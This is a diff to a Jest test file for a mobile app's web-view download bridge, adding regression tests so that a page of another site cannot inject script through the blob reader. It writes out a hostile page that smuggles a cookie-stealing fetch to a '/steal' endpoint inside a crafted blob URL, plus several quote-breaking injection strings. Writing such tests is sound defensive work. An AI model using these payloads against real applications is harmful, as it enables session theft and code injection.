@@ -10,13 +10,18 @@ import { FakeFileDialog } from '../../test-support/fake-file-dialog';
 import { FakePermissionService } from '../../test-support/fake-permissions';
 import { fakeScreen } from '../../test-support/fake-screen';
 import { html, startServer, type TestServer } from '../../test-support/http-server';
+import { openAndroidPage } from '../../test-support/android-webview';
 import { DOWNLOAD_CATCHER_SCRIPT } from '../platform/webview/page_scripts/download_catcher';
+import { withOwnSiteFlag } from '../platform/webview/page_scripts';
+import { attachReservedHandlers } from '../platform/webview/reserved_handlers';
+import type { TrustedSite } from '../platform/webview/trusted_site';
 import type { WebViewController } from '../platform/webview/types';
-import { BLOB_HANDLER_NAME, blobToBase64Handler } from './blob_downloads';
+import { BLOB_HANDLER_NAME, blobToBase64Handler, downloadBlobUrl } from './blob_downloads';
 import { deviceDeps } from './defaults';
 import { handleDownloadStart } from './downloads';
 
 const mockPermissions = new FakePermissionService();
+let mockAssetDelayMs = 0;
 let mockDialog = new FakeFileDialog();
 jest.mock('../../assets/base64.js', () => 'base64-asset');
 jest.mock(
@@ -45,6 +50,8 @@ jest.mock(
   () => ({
     textAssets: {
       loadTextAsset: async (module: unknown) => {
+        // Loading the asset takes a while on a busy phone.
+        await new Promise((resolve) => setTimeout(resolve, mockAssetDelayMs));
         if (module !== 'base64-asset') throw new Error(`unknown asset ${String(module)}`);
         const fs = jest.requireActual<typeof import('node:fs')>('node:fs');
         return fs.readFileSync(`${__dirname}/../../assets/base64.js`, 'utf8');
@@ -85,19 +92,28 @@ async function eventually(check: () => void, timeoutMs = 5000): Promise<void> {
 
 const sha256 = (bytes: Uint8Array) => createHash('sha256').update(bytes).digest('hex');
 
-// The app's side of the bridge: reserved download events and the registered handlers.
-const STAND_IN_BRIDGE = `
-  window.AppBridge = {
-    callHandler: function (name) {
-      return window.__toApp(name, Array.prototype.slice.call(arguments, 1));
-    }
-  };`;
+const OWN_SITE: TrustedSite = { schemes: ['http'], hosts: ['127.0.0.1'] };
 
 let browser: Browser;
 let server: TestServer;
 
 beforeAll(async () => {
-  server = await startServer({ '/': html('<!doctype html><title>shop</title><p>files</p>') });
+  const shop = html('<!doctype html><title>shop</title><p>files</p>');
+  server = await startServer({
+    '/': (request, response) => {
+      response.setHeader('set-cookie', 'session=secret-of-the-shop; Path=/');
+      shop(request, response);
+    },
+    '/other': shop,
+    '/steal': html('thanks'),
+    // A page of another site, reached in the app's web view: it asks for the blob reader
+    // with a URL of its choosing, then sends the web view to the shop.
+    '/evil': html(`<!doctype html><title>elsewhere</title><script>
+      var url = "blob:x';fetch('/steal?c='+encodeURIComponent(document.cookie));//";
+      try { window.AppBridge.callHandler('__onDownloadStart', url); } catch (e) {}
+      setTimeout(function () { location.href = window.__shop; }, 30);
+    </script>`),
+  });
   browser = await launchChromium();
 });
 afterAll(async () => {
@@ -107,48 +123,55 @@ afterAll(async () => {
 
 interface Session {
   page: Page;
+  controller: WebViewController;
   handlerCalls: { base64Length: number; mimeType: unknown }[];
   downloadStarts: string[];
   /** Resolves once the blob handler's save has run (or decided not to save). */
   nextSave(): Promise<void>;
 }
 
-async function openPage(settings = { allow_in_app_file_downloading: '1' }): Promise<Session> {
-  const page = await browser.newPage();
+async function openPage(
+  settings = { allow_in_app_file_downloading: '1' },
+  url = `${server.origin}/`,
+): Promise<Session> {
   const screen = fakeScreen(settings);
+  const { page, host, controller } = await openAndroidPage(browser, OWN_SITE, url);
   const handlerCalls: Session['handlerCalls'] = [];
   const downloadStarts: string[] = [];
   const waiting: (() => void)[] = [];
-  const controller: WebViewController = {
-    loadUrl: async () => {},
-    reload: async () => {},
-    getUrl: async () => page.url(),
-    canGoBack: async () => false,
-    goBack: async () => {},
-    evaluateJavascript: async (source) => {
-      await page.evaluate(source);
+  attachReservedHandlers(host, controller, {
+    onDownloadStart(_controller, request) {
+      downloadStarts.push(request.url);
+      // As the screen does: a failed download is reported, the page goes on.
+      handleDownloadStart(screen, controller, request.url, deviceDeps(), request.documentId).catch(
+        () => {},
+      );
     },
-    addJavaScriptHandler: () => {},
-  };
-  await page.exposeFunction('__toApp', async (name: string, args: unknown[]) => {
-    if (name === '__onDownloadStart') {
-      downloadStarts.push(String(args[0]));
-      await handleDownloadStart(screen, controller, String(args[0]), deviceDeps());
-      return null;
-    }
-    if (name === BLOB_HANDLER_NAME) {
-      handlerCalls.push({ base64Length: String(args[0]).length, mimeType: args[1] });
-      const result = blobToBase64Handler(args);
-      // The save runs after the answer; let it finish before the test looks.
-      setTimeout(() => waiting.shift()?.(), 50);
-      return result;
-    }
-    throw new Error(`no handler ${name}`);
   });
-  await page.addInitScript(STAND_IN_BRIDGE + DOWNLOAD_CATCHER_SCRIPT);
-  await page.goto(`${server.origin}/`);
+  host.addHandler(BLOB_HANDLER_NAME, (args) => {
+    handlerCalls.push({ base64Length: String(args[0]).length, mimeType: args[1] });
+    const saves = mockDialog.saved.length;
+    const picks = mockDialog.picks;
+    const result = blobToBase64Handler(args);
+    // The save runs after the answer (the text is checked in slices first); the test looks
+    // once the file is saved, or once it is clear that no directory was asked for.
+    const started = Date.now();
+    const look = () => {
+      const waited = Date.now() - started;
+      if (
+        mockDialog.saved.length > saves ||
+        (waited >= 50 && mockDialog.picks === picks) ||
+        waited > 1500
+      ) {
+        setTimeout(() => waiting.shift()?.(), 20);
+      } else setTimeout(look, 10);
+    };
+    setTimeout(look, 0);
+    return result;
+  });
   return {
     page,
+    controller,
     handlerCalls,
     downloadStarts,
     nextSave: () => new Promise<void>((resolve) => waiting.push(resolve)),
@@ -156,6 +179,7 @@ async function openPage(settings = { allow_in_app_file_downloading: '1' }): Prom
 }
 
 beforeEach(() => {
+  mockAssetDelayMs = 0;
   mockPermissions.reset();
   mockDialog = new FakeFileDialog();
 });
@@ -348,7 +372,7 @@ describe('how pages start downloads', () => {
   it('is installed once however often it is injected, and not in frames', async () => {
     const session = await openPage();
     try {
-      await session.page.evaluate(DOWNLOAD_CATCHER_SCRIPT);
+      await session.page.evaluate(withOwnSiteFlag(OWN_SITE, DOWNLOAD_CATCHER_SCRIPT));
       await session.page.evaluate(`(() => {
         const url = URL.createObjectURL(new Blob(['twice'], { type: 'text/plain' }));
         const a = document.createElement('a'); a.href = url; a.click(); })()`);
@@ -357,12 +381,78 @@ describe('how pages start downloads', () => {
         const frame = document.createElement('iframe');
         frame.srcdoc = '<p>frame</p>';
         frame.onload = () => {
-          frame.contentWindow.eval(${JSON.stringify(DOWNLOAD_CATCHER_SCRIPT)});
+          frame.contentWindow.eval(${JSON.stringify(withOwnSiteFlag(OWN_SITE, DOWNLOAD_CATCHER_SCRIPT))});
           resolve(frame.contentWindow.__appBlobs === undefined);
         };
         document.body.appendChild(frame);
       })`);
       expect(inFrame).toBe(true);
+    } finally {
+      await session.page.close();
+    }
+  });
+});
+
+describe('the blob reader', () => {
+  const otherSite = () => server.origin.replace('127.0.0.1', 'localhost');
+
+  it("runs no code of another site in the shop's page", async () => {
+    mockAssetDelayMs = 300;
+    const page = await browser.newPage();
+    await page.close();
+    const session = await openPage(undefined, 'about:blank');
+    try {
+      await session.page.addInitScript(`window.__shop = ${JSON.stringify(`${server.origin}/`)};`);
+      await session.page.goto(`${otherSite()}/evil`);
+      await eventually(() => expect(session.page.url()).toBe(`${server.origin}/`));
+      await new Promise((resolve) => setTimeout(resolve, 800));
+      expect(server.requests.filter((request) => request.url.startsWith('/steal'))).toEqual([]);
+      expect(session.downloadStarts).toEqual([]);
+    } finally {
+      await session.page.close();
+    }
+  });
+
+  it('holds the URL a page chose as a text, whatever quotes it holds', async () => {
+    const session = await openPage();
+    try {
+      const failures: string[] = [];
+      session.page.on('console', (message) => {
+        const text = message.text();
+        if (text.startsWith('Could not read ')) failures.push(text.split(': TypeError')[0]!);
+      });
+      const urls = [
+        "blob:x';window.pwned=1;//",
+        'blob:x";window.pwned=2;//',
+        'blob:x`;${window.pwned=3};//',
+        'blob:x\u2028window.pwned=4;//\n</script>',
+      ];
+      for (const url of urls) await downloadBlobUrl(session.controller, url);
+      const saved = session.nextSave();
+      await downloadBlobUrl(session.controller, "data:text/plain,x\\';window.pwned=5;//");
+      await saved;
+      expect(failures).toEqual(urls.map((url) => `Could not read ${url}`));
+      expect(await session.page.evaluate('window.pwned')).toBeUndefined();
+      expect(mockDialog.saved.map((file) => file.bytes.toString('utf8'))).toEqual([
+        "x\\';window.pwned=5;//",
+      ]);
+    } finally {
+      await session.page.close();
+    }
+  });
+
+  it('acts only in the document that asked for it', async () => {
+    mockAssetDelayMs = 300;
+    const session = await openPage();
+    try {
+      // A "data:" URL reads the same in any document, a "blob:" one only in its own.
+      await session.page.evaluate(`(() => { const a = document.createElement('a');
+        a.href = 'data:text/plain,asked'; document.body.appendChild(a); a.click(); })()`);
+      await eventually(() => expect(session.downloadStarts).toHaveLength(1));
+      await session.page.goto(`${server.origin}/other`);
+      await new Promise((resolve) => setTimeout(resolve, 800));
+      expect(session.handlerCalls).toEqual([]);
+      expect(mockDialog.saved).toEqual([]);
     } finally {
       await session.page.close();
     }
